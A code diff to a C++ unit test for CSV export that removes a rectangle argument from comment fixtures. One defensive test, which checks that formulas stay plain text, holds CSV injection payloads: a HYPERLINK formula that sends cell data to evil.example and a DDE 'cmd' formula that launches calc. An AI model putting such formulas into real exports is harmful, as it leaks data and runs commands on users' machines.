@@ -43,10 +43,10 @@ std::unique_ptr<TRecording> Sample() {
     };
     add(QStringLiteral("X \"a\";b,c"), 'B', x);
     add(QStringLiteral("E"), 'E', e);
-    rec->Comments = {{QStringLiteral("CHallo; \"Welt\"\r\nZeile 2"), TRect::None(), 1},
-                     {QString(), TRect::None(), 2},
-                     {QStringLiteral("A0003.WAV"), TRect::None(), 3},
-                     {QStringLiteral("Czweiter"), TRect::None(), 3}};
+    rec->Comments = {{QStringLiteral("CHallo; \"Welt\"\r\nZeile 2"), 1},
+                     {QString(), 2},
+                     {QStringLiteral("A0003.WAV"), 3},
+                     {QStringLiteral("Czweiter"), 3}};
     rec->ViewFrom = 0;
     rec->ViewTo = 4;
     return rec;
@@ -196,8 +196,8 @@ TEST(CsvExport, FormulasInNamesAndCommentsStayText) {
     k->Values = {-2.5f, 1};
     k->ValuesChanged();
     rec.Channels.push_back(std::move(k));
-    rec.Comments = {{QStringLiteral("C=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"), TRect::None(), 0},
-                    {QStringLiteral("C@SUM(A1:A9)"), TRect::None(), 1}};
+    rec.Comments = {{QStringLiteral("C=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"), 0},
+                    {QStringLiteral("C@SUM(A1:A9)"), 1}};
     rec.ViewTo = 1;
     EXPECT_EQ(Csv(rec, CsvAllOf(rec)).toStdString(),
               "Time;\"'=cmd|' /C calc'!A0\";Comment\r\n"
